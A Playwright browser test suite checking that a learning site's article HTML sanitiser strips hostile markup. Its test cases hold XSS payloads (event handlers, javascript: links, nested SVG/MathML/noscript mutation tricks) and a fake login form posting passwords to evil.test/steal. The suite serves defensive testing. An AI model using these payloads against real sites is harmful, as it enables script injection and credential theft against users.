import { test, expect } from '../fixtures';

// Each hostile body is served as the content of one learning item and read back from the page, as
// the browser's own parser left it: the page's policy blocks inline handlers anyway, so the markup
// itself is what shows whether the sanitiser did its work.
const PICTURE = '/assets/learn/placeholder.svg';
/**
 * The form in which a kept picture comes out: its source survives and two loading attributes are
 * added. Results are compared as strings, so the order of attributes matters.
 */
const IMG_OUT = `<img src="${PICTURE}" loading="lazy" decoding="async">`;

const CASES: [string, string, string][] = [
  ['event handlers', `<p onclick="window.__x=1">a</p><img src="${PICTURE}" onerror="window.__x=1">`, `<p>a</p>${IMG_OUT}`],
  ['script addresses in links', '<a href="javascript:window.__x=1">x</a><a href=" JaVaScRiPt:window.__x=1">y</a>', '<a>x</a><a>y</a>'],
  ['a frame given its own document', '<iframe srcdoc="<script>window.__x=1</script>"></iframe><p>after</p>', '<p>after</p>'],
  ['a frame from a host not listed', '<iframe src="https://evil.test/embed"></iframe><p>after</p>', '<p>after</p>'],
  // the browser tests' build lists this host (scripts/e2e.mjs)
  [
    "a listed frame's own sandbox, permissions and referrer policy",
    '<iframe src="https://video.example.org/embed/42" sandbox="allow-top-navigation allow-scripts allow-same-origin" allow="camera" referrerpolicy="unsafe-url"></iframe>',
    '<iframe src="https://video.example.org/embed/42" sandbox="allow-scripts allow-same-origin allow-presentation" loading="lazy" referrerpolicy="no-referrer"></iframe>',
  ],
  ['style elements and overlays', '<style>body{display:none}</style><div style="position:fixed;inset:0" class="overlay contentNotice">x</div>', '<div class="contentNotice">x</div>'],
  ['forms and their controls', '<form action="https://evil.test/steal"><label>رمز</label><input name="password"><button formaction="https://evil.test">go</button></form>', 'رمزgo'],
  ['ids and names that clobber the page', `<img id="app" name="getElementById" src="${PICTURE}"><a id="citizen_token" href="/learn">l</a>`, `${IMG_OUT}<a href="/learn">l</a>`],
  ['page-wide elements', '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test"><link rel="stylesheet" href="https://evil.test/x.css"><p>ok</p>', '<p>ok</p>'],
  ['a dialog over the page', '<dialog open>ورود دوباره</dialog><p>ok</p>', 'ورود دوباره<p>ok</p>'],
  [
    'window targets and outside links',
    '<a href="/learn/3" target="_top">in</a><a href="https://example.org/" target="_BLANK">out</a><a href="https://example.org/">bare</a>',
    '<a href="/learn/3">in</a><a href="https://example.org/" target="_blank" rel="noopener noreferrer">out</a><a href="https://example.org/" rel="noopener noreferrer">bare</a>',
  ],
];

// the nested tricks depend on how the real parser re-reads the markup: no exact form, only no foothold;
// each starts with a paragraph that must survive, so an article that rendered nothing cannot pass
const NESTED = [
  ['SVG holding a style that hides a picture', '<svg><p><style><img src=x onerror="window.__x=1"></style></p></svg>'],
  ['MathML with a table inside a glyph', '<math><mtext><table><mglyph><style><img src=x onerror="window.__x=1">'],
  ['a comment that closes inside an attribute', '<noscript><p title="</noscript><img src=x onerror=window.__x=1>">'],
  ['SVG with a script address on a link', '<svg><a xlink:href="javascript:window.__x=1"><text y="20">t</text></a></svg>'],
  ['a template that escapes into the page', '<template><img src=x onerror="window.__x=1"></template>'],
];

test.describe('article HTML in the real browser', () => {
  let content = '';

  test.beforeEach(async ({ page }) => {
    await page.route('https://video.example.org/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>player</p>' }));
    await page.route('**/api/learn/901', (route) =>
      route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ id: 901, type: 'article', title: 'آزمون', content }) }),
    );
  });

  async function sanitised(page: import('@playwright/test').Page, html: string) {
    content = html;
    await page.goto('/learn/901');
    const body = page.getByTestId('article-body');
    await expect(body).not.toHaveAttribute('aria-busy', 'true');
    return body;
  }

  for (const [name, input, expected] of CASES) {
    test(`removes ${name}`, async ({ page }) => {
      const body = await sanitised(page, input);
      expect(await body.evaluate((element) => element.innerHTML)).toBe(expected);
    });
  }

  for (const [name, input] of NESTED) {
    test(`leaves no foothold in ${name}`, async ({ page }) => {
      const body = await sanitised(page, `<p>z</p>${input}`);
      await expect(body.locator('p').first()).toHaveText('z');
      const found = await body.evaluate((element) => {
        const all = [...element.querySelectorAll('*')];
        return {
          handlers: all.flatMap((node) => [...node.attributes].filter((attribute) => /^on/i.test(attribute.name)).map((attribute) => attribute.name)),
          foreign: all.filter((node) => ['svg', 'math', 'style', 'script', 'template', 'noscript', 'iframe'].includes(node.localName)).map((node) => node.localName),
          scriptLinks: all.filter((node) => [...node.attributes].some((attribute) => /javascript:/i.test(attribute.value))).length,
        };
      });
      expect(found).toEqual({ handlers: [], foreign: [], scriptLinks: 0 });
      expect(await page.evaluate(() => (window as unknown as { __x?: number }).__x)).toBeUndefined();
    });
  }
});
